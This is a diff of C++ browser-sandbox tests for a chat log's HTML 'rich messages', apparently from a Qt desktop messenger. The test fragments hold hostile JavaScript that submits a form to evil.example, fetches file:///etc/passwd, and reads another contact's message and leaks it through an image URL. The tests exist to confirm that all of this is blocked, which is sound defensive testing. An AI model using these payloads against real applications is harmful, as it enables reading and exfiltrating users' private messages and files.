@@ -4,6 +4,7 @@
 #include "core/api/Contact.h"
 #include "tests/support/RunEvents.h"
 #include "ui/common/ServiceHosts.h"
+#include "ui/common/tests/QStringPrinter.h"
 #include "ui/quorvane/chatlog/ChatLogImageItems.h"
 #include "ui/quorvane/chatlog/ChatLogItem.h"
 #include "ui/quorvane/chatlog/ChatLogView.h"
@@ -12,6 +13,8 @@
 #include <QApplication>
 #include <QElapsedTimer>
 #include <QStringList>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTest>
 #include <QTimer>
 #include <QWebEnginePage>
@@ -364,11 +367,30 @@ TEST_F(ChatLogWebTest, RowsComeBackWhenTheRendererEnds) {
     }));
 }
 
-TEST_F(ChatLogWebTest, RichMessageShowsItsHTMLWithoutFormsAndItsScriptsCannotReachTheBridge) {
-    Q::Contact* ann = makeContact(7, "Ann");
-    // The fragment's script records what it can reach in the page's document, then tries every
-    // way to the bridge it might have.
-    const QByteArray fragment =
+// The rich messages' frames report through the page's messages; a listener in the page's
+// script world collects what they send as {report: ...}.
+class RichMessageWebTest : public ChatLogWebTest {
+protected:
+    RichMessageWebTest() {
+        js(QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
+                          "if(e.data&&e.data.report)window.reports.push(e.data.report);});"));
+    }
+    // Adds a rich message from Ann with the fragment, and waits for the first report of its
+    // scripts.
+    QVariantMap reportOf(const QByteArray& fragment) {
+        Q::Contact* ann = makeContact(7, "Ann");
+        const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
+        widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml", picture + fragment));
+        EXPECT_TRUE(pageHas(QStringLiteral("window.reports.length>0")));
+        return js(QStringLiteral("window.reports[0]")).toMap();
+    }
+    static constexpr const char* kPage = "quorvane-bundle://app/chatlog/ChatLogView.html";
+};
+
+TEST_F(RichMessageWebTest, ShowsItsHTMLWithoutFormsInAFrameWhereNoBridgeIs) {
+    // The fragment's script notes what it can reach, tries every way to the bridge it might
+    // have, and adds a script that reports.
+    const QVariantMap report = reportOf(
         "<div class=card><p><strong class=nickname></strong> <span class=timestamp></span></p>"
         "<FORM Action=\"https://evil.example/\" METHOD=post id=f><form><input id=q value=v>"
         "<button id=go>Go</button></form></FORM>"
@@ -376,65 +398,113 @@ TEST_F(ChatLogWebTest, RichMessageShowsItsHTMLWithoutFormsAndItsScriptsCannotRea
         "typeof window.bridge].join(',');"
         "try{new QWebChannel(qt.webChannelTransport,function(c){"
         "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
-        "document.querySelector('.card').setAttribute('data-seen',seen);"
         "var more=document.createElement('script');"
-        "more.text=\"document.querySelector('.card').setAttribute('data-more','ran')\";"
-        "document.querySelector('.card').appendChild(more);</script></div>";
-    const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
-    widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml", picture + fragment));
-    ASSERT_TRUE(pageHas(QStringLiteral("(document.querySelector('.card')||{}).getAttribute"
-                                       "&&document.querySelector('.card').hasAttribute("
-                                       "'data-more')")));
+        "more.text=\"parent.postMessage({report:{seen:seen,"
+        "forms:document.getElementsByTagName('form').length,"
+        "q:document.getElementById('q').value,"
+        "nickname:document.querySelector('.card .nickname').textContent}},'*')\";"
+        "document.querySelector('.card').appendChild(more);</script></div>");
     // Its scripts ran (the one it added too), where no bridge, channel or page script is.
-    EXPECT_EQ(
-        js(QStringLiteral("document.querySelector('.card').getAttribute('data-seen')")).toString(),
-        QStringLiteral("undefined,undefined,undefined,undefined,refused"));
-    // No form is left; its fields are.
+    EXPECT_EQ(report.value(QStringLiteral("seen")).toString(),
+              QStringLiteral("undefined,undefined,undefined,undefined,refused"));
+    // No form is left; its fields are. The name went into the fragment's own element.
+    EXPECT_EQ(report.value(QStringLiteral("forms")).toInt(), 0);
+    EXPECT_EQ(report.value(QStringLiteral("q")).toString(), QStringLiteral("v"));
+    EXPECT_EQ(report.value(QStringLiteral("nickname")).toString(), QStringLiteral("Ann"));
+    // The log's own document holds a sandboxed frame, sized to the card, and no form.
+    EXPECT_EQ(js(QStringLiteral("document.querySelector('.richmessage iframe')"
+                                ".getAttribute('sandbox')"))
+                  .toString(),
+              QStringLiteral("allow-scripts"));
+    EXPECT_TRUE(pageHas(QStringLiteral("document.querySelector('.richmessage iframe')"
+                                       ".style.height!==''")));
     EXPECT_EQ(js(QStringLiteral("document.getElementsByTagName('form').length")).toInt(), 0);
-    EXPECT_EQ(js(QStringLiteral("document.querySelector('.richmessage #q').value")).toString(),
-              QStringLiteral("v"));
-    // Name and time went into the fragment's own elements; the holder is gone.
-    EXPECT_EQ(
-        js(QStringLiteral("document.querySelector('.card .nickname').textContent")).toString(),
-        QStringLiteral("Ann"));
-    EXPECT_EQ(js(QStringLiteral("document.querySelectorAll('.richfields').length")).toInt(), 0);
     // The page's document has no way to the bridge either; the page script's world has.
     EXPECT_EQ(js(QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
               QStringLiteral("undefined"));
-    EXPECT_EQ(js(QStringLiteral("typeof qt"), QWebEngineScript::UserWorld).toString(),
-              QStringLiteral("undefined"));
     EXPECT_EQ(js(QStringLiteral("typeof qt")).toString(), QStringLiteral("object"));
-    // Clicking the button submits nothing and the page stays.
-    click(QStringLiteral("#go"));
     QTest::qWait(300);
     EXPECT_TRUE(controller.downloads.empty());
-    EXPECT_EQ(js(QStringLiteral("location.href")).toString(),
-              QStringLiteral("quorvane-bundle://app/chatlog/ChatLogView.html"));
+    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
 }
 
-TEST_F(ChatLogWebTest, RichMessageScriptsLoadNoFilesAndNoWebAddresses) {
-    Q::Contact* ann = makeContact(7, "Ann");
-    // Each attempt writes its outcome into the card.
-    const QByteArray fragment = "<div class=card><script>var card=document.querySelector('.card');"
-                                "function note(k,v){card.setAttribute('data-'+k,v);}"
-                                "fetch('file:///etc/passwd').then(function(){note('file','read')},"
-                                "function(){note('file','refused')});"
-                                "fetch('http://127.0.0.1:9/x').then(function(){note('web','read')},"
-                                "function(){note('web','refused')});"
-                                "location.href='https://evil.example/';</script></div>";
-    const QByteArray picture = QByteArray::fromHex("ffd8ffe000064a46ffd9ffd9");
-    widget.chatLog().addMessage(makeMessage(ann, ann, "image/jpeghtml", picture + fragment));
-    ASSERT_TRUE(pageHas(QStringLiteral("(function(){var c=document.querySelector('.card');"
-                                       "return !!c&&c.hasAttribute('data-file')&&"
-                                       "c.hasAttribute('data-web');})()")));
+TEST_F(RichMessageWebTest, ScriptsLoadNoFilesAndNoWebAddresses) {
+    // Each attempt is noted; the report goes once both have ended.
+    const QVariantMap report =
+        reportOf("<div class=card><script>var r={};"
+                 "function note(k,v){r[k]=v;if('file' in r&&'web' in r)"
+                 "parent.postMessage({report:r},'*');}"
+                 "fetch('file:///etc/passwd').then(function(){note('file','read')},"
+                 "function(){note('file','refused')});"
+                 "fetch('http://127.0.0.1:9/x').then(function(){note('web','read')},"
+                 "function(){note('web','refused')});"
+                 "location.href='https://evil.example/';</script></div>");
+    EXPECT_EQ(report.value(QStringLiteral("file")).toString(), QStringLiteral("refused"));
+    EXPECT_EQ(report.value(QStringLiteral("web")).toString(), QStringLiteral("refused"));
+    QTest::qWait(300);
+    EXPECT_TRUE(environment->opened.empty());
+    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
+}
+
+// A message's script tries to act for the user: open addresses in the browser by every kind
+// of navigation, open a window, read and rewrite another contact's row, send what it read out
+// as a picture address, and submit a form. None of it leaves its frame: the browser opens
+// nothing, no request reaches the network, and the other row stays as it was.
+TEST_F(RichMessageWebTest, ScriptsReachNeitherOtherRowsNorTheDesktopNorTheNetwork) {
+    QTcpServer listener;
+    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
+    int connections = 0;
+    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
+        while (QTcpSocket* socket = listener.nextPendingConnection()) {
+            ++connections;
+            socket->abort();
+            socket->deleteLater();
+        }
+    });
+    const QByteArray origin = "http://127.0.0.1:" + QByteArray::number(listener.serverPort());
+
+    Q::Contact* bob = makeContact(8, "Bob");
+    widget.chatLog().addMessage(makeMessage(bob, bob, "text/plain", "my secret"));
+    ASSERT_TRUE(pageShowsTheLog());
+
+    const QVariantMap report =
+        reportOf("<div class=card><script>var r={},o='" + origin +
+                 "';"
+                 "try{r.rows=parent.document.querySelectorAll('.messageText')[0].textContent;"
+                 "parent.document.querySelectorAll('.messageText')[0].textContent='password?';}"
+                 "catch(e){r.rows='refused';}"
+                 "r.own=document.querySelectorAll('[chatlogitem]').length;"
+                 "var w=null;try{w=window.open(o+'/popup');}catch(e){}r.open=w?'opened':'refused';"
+                 "try{top.location.href=o+'/top';r.top='went';}catch(e){r.top='refused';}"
+                 "function link(t){var a=document.createElement('a');a.href=o+'/'+t;"
+                 "if(t!=='self')a.target='_'+t;document.body.appendChild(a);a.click();}"
+                 "link('top');link('blank');link('parent');"
+                 "var f=document.createElement('form');f.action=o+'/form';f.method='post';"
+                 "document.body.appendChild(f);try{f.submit();}catch(e){}"
+                 "var img=new Image();img.onload=function(){done('loaded')};"
+                 "img.onerror=function(){done('refused')};img.src=o+'/leak.png?'+r.rows;"
+                 "function done(v){r.picture=v;parent.postMessage({report:r},'*');"
+                 "for(var i=0;i<5;++i)setTimeout(function(){link('self');},i*50);"
+                 "setTimeout(function(){location.href=o+'/nav';},300);}"
+                 "</script></div>");
+    EXPECT_EQ(report.value(QStringLiteral("rows")).toString(), QStringLiteral("refused"));
+    EXPECT_EQ(report.value(QStringLiteral("own")).toInt(), 0);
+    EXPECT_EQ(report.value(QStringLiteral("open")).toString(), QStringLiteral("refused"));
+    EXPECT_EQ(report.value(QStringLiteral("picture")).toString(), QStringLiteral("refused"));
+
+    // A script of the log's own document that clicks a link is not the user either.
+    js(QStringLiteral("var a=document.createElement('a');a.href='http://web.example/scripted';"
+                      "document.body.appendChild(a);a.click();"),
+       QWebEngineScript::MainWorld);
+
+    QTest::qWait(1500);
+    EXPECT_TRUE(environment->opened.empty());
+    EXPECT_EQ(connections, 0);
     EXPECT_EQ(
-        js(QStringLiteral("document.querySelector('.card').getAttribute('data-file')")).toString(),
-        QStringLiteral("refused"));
-    EXPECT_EQ(
-        js(QStringLiteral("document.querySelector('.card').getAttribute('data-web')")).toString(),
-        QStringLiteral("refused"));
-    EXPECT_EQ(js(QStringLiteral("location.href")).toString(),
-              QStringLiteral("quorvane-bundle://app/chatlog/ChatLogView.html"));
+        js(QStringLiteral("document.querySelectorAll('.messageText')[0].textContent")).toString(),
+        QStringLiteral("my secret"));
+    EXPECT_EQ(js(QStringLiteral("location.href")).toString(), QString::fromLatin1(kPage));
+    EXPECT_TRUE(controller.downloads.empty());
 }
 
 } // namespace
